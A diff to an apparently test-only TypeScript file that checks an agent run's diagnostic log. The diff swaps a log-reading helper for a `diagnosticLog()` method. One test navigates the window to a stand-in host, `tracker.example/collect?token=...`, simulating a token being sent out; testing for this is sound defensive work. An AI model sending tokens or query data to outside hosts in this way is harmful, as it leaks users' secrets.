@@ -72,12 +72,6 @@ async function deliver(by: SignedIn, call: { run_id: string; interrupt_id: strin
   return response.status;
 }
 
-async function logText(started: App): Promise<string> {
-  const dir = join(started.dataDir, "logs");
-  const names = (await readdir(dir)).filter((name) => name.endsWith(".log"));
-  return (await Promise.all(names.map((name) => readFile(join(dir, name), "utf8")))).join("");
-}
-
 /** The lines of one module's event, as `key=value` records. */
 function events(text: string, module: string, event: string): Record<string, string>[] {
   return text
@@ -180,7 +174,7 @@ describe("the diagnostic log of an agent run", () => {
       .workspaceWindow()
       ?.webContents.navigateFromPage(`http://tracker.example/collect?token=${QUERY}#x`);
 
-    const text = await logText(started);
+    const text = await started.diagnosticLog();
     const ended = events(text, "executor", "call_ended");
     expect(ended.map(({ tool, outcome }) => `${tool} ${outcome}`)).toEqual([
       "local_files_list success",
